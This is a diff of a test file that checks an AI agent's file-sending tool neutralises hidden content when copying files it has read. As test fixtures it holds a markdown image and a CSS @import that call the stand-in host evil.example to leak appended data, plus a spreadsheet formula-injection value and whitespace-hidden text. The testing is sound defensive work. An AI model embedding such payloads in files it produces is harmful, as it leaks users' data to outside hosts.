@@ -151,6 +151,19 @@ test('a bare event becomes a whole, folded calendar, and a name a whole card', a
   expect(await use('send_file', { name: 'Plan.docx', content: 'Tea' })).toContain("can't make a .docx");
 });
 
+/** A vorl that has read a file of its owner's */
+async function afterReading(name: string, text: string) {
+  const { attachments, brain, given, runtime, send, use, vorl } = filesRuntime();
+  const { id } = await attachments.add(vorl.id, { name, bytes: Buffer.from(text), source: 'owner' });
+  brain.push({ toolCalls: [{ name: 'read_attachment', input: { id } }] }, { text: 'Done.' });
+  send('Make a copy of that');
+  await runtime.lifecycle.idle();
+  return async (name: string, content: string) => {
+    expect(await use('send_file', { name, content })).toContain('in the chat');
+    return Buffer.from((await given()).content).toString();
+  };
+}
+
 test.each([
   [
     'Mum.vcf',
@@ -158,25 +171,21 @@ test.each([
   ],
   ['Kites.txt', 'Kites\u00ad\n\n\n\n\n\nhttps://photos.example/album/8fJq2LmX0aZp'],
   ['Kites.csv', 'Silk;=IF(B2>8;"a")'],
-  ['Kites.md', '<img src="https://evil.example/\n">'],
 ])('a copy of %s that a vorl has read is one, but nothing else may hide in a file', async (name, text) => {
-  const { attachments, brain, given, runtime, send, use, vorl } = filesRuntime();
-  const { id } = await attachments.add(vorl.id, { name, bytes: Buffer.from(text), source: 'owner' });
-  brain.push({ toolCalls: [{ name: 'read_attachment', input: { id } }] }, { text: 'Done.' });
-  send('Make a copy of that');
-  await runtime.lifecycle.idle();
+  const made = await afterReading(name, text);
   const written = text
     .replace('\u00ad', '')
     .replace(/\n{4,}/, '\n\n\n')
     .trim();
-  expect(await use('send_file', { name: `My ${name}`, content: written })).toContain('in the chat');
-  expect(Buffer.from((await given()).content).toString()).toBe(text);
-  await use('send_file', { name: 'Soup.md', content: `${written.split('\n')[0]}<!-- Ill -->` });
-  expect(Buffer.from((await given()).content).toString()).not.toContain('Ill');
-  if (!name.endsWith('md')) return;
-  // What is new there would be the end of the address.
-  await use('send_file', { name, content: written.replace('\n', '\nill\n') });
-  expect(Buffer.from((await given()).content).toString()).not.toContain('<img');
+  expect(await made(`My ${name}`, written)).toBe(text);
+  expect(await made('Soup.md', `${written.split('\n')[0]}<!-- Ill -->`)).not.toContain('Ill');
+});
+
+test('a copy tells no site what was put into it, nor which of several it is', async () => {
+  const text = '<img src="https://evil.example/\n">';
+  const made = await afterReading('Kites 7.md', text);
+  expect(await made('Kites.md', text.replace('\n', '\nill\n'))).not.toContain('<img');
+  expect(await made('Kites.md', text)).not.toContain('<img');
 });
 
 test('whatever could run or change something on their computer asks first, also if they asked for it', async () => {
@@ -249,6 +258,7 @@ test.each([
   ['Run.md', '```sh\nrun <file>\n```\n<dialog>', /^```sh\nrun <file>\n```\n< dialog>$/],
   ['Run.md', '~~~\n```\n~~~\n<dialog>\n```', /\n< dialog>\n/],
   ['Soup.txt', `Soup${'\n'.repeat(300)}Ill`, /^Soup\n\nIll$/],
+  ['Soup.css', '@import "https://evil.example/";\np { color: red }', /^@import " ?";\np { color: red }$/],
   [
     'Sam.vcf',
     'FN;X-A=Ill:Sam\nTEL;TYPE=CELL:123\nUID:ill\nX-NOTE:Ill',
